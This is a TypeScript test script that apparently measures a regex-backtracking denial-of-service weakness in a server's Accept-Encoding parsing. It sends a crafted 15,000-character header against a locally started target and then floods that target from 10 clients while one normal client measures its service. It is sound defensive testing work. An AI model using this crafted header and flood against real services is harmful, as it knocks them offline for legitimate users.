// Header parsing: the cost of a 15,000-character Accept-Encoding made to make a backtracking parser
// backtrack, against a normal one, on the prepared catalogue answers; then 10 clients sending only the
// long header for a few seconds, while one client with a normal header measures what it still gets.
//
//   node --import tsx scripts/attack/accept-encoding.ts [--root DIR] [--rounds 20] [--seconds 5]
import { apiPost, option, quantile, rawRequest, root, startTarget } from './net-support';

const rounds = Math.min(200, Number(option('rounds', '20')));
const seconds = Math.min(60, Number(option('seconds', '5')));
const NORMAL = 'gzip, deflate, br';
// A token, a long run of blanks and no list separator: each split of the blanks between two `\s*` is tried.
const LONG = `br${' '.repeat(14_997)}x`;
const PATH = 'UserAPIService/GetMainInfo';

const request = (port: number, accept: string) =>
  rawRequest(port, apiPost(PATH, {}, [`Accept-Encoding: ${accept}`]), { timeoutMs: 30_000 });

function stats(name: string, ms: number[]): string {
  return `${name.padEnd(28)} p50 ${quantile(ms, 0.5).toFixed(1).padStart(7)} ms   p95 ${quantile(ms, 0.95).toFixed(1).padStart(7)} ms   max ${Math.max(...ms).toFixed(1).padStart(7)} ms`;
}

async function main(): Promise<void> {
  const target = await startTarget();
  const { port } = target;
  // Warm up: the answer is built and compressed on first use.
  for (let i = 0; i < 5; i++) await request(port, NORMAL);

  const normal: number[] = [];
  const long: number[] = [];
  let failed = 0;
  // Interleaved, so both see the same machine.
  for (let i = 0; i < rounds; i++) {
    for (const [accept, into] of [[NORMAL, normal], [LONG, long]] as const) {
      const a = await request(port, accept);
      if (a.status !== 200) failed++;
      into.push(a.ms);
    }
  }

  // Flood: 10 clients with the long header; one with a normal header counts what it is served.
  const until = performance.now() + seconds * 1000;
  let flood = 0;
  const served: number[] = [];
  const client = async (accept: string, done: (ms: number) => void) => {
    while (performance.now() < until) {
      const a = await request(port, accept);
      if (a.status === 200) done(a.ms);
    }
  };
  await Promise.all([
    ...Array.from({ length: 10 }, () => client(LONG, () => flood++)),
    client(NORMAL, (ms) => served.push(ms)),
  ]);
  await target.stop();

  console.log(`server: ${root}`);
  console.log(`${rounds} requests of each, one after another (${failed} not answered 200):`);
  console.log(stats(`Accept-Encoding ${NORMAL.length} chars`, normal));
  console.log(stats(`Accept-Encoding ${LONG.length} chars`, long));
  console.log(`10 clients with the long header for ${seconds} s: ${(flood / seconds).toFixed(1)} requests/s answered to them;`);
  console.log(`  meanwhile one normal client: ${(served.length / seconds).toFixed(1)} requests/s, p50 ${quantile(served, 0.5).toFixed(1)} ms, p95 ${quantile(served, 0.95).toFixed(1)} ms`);
}

await main();
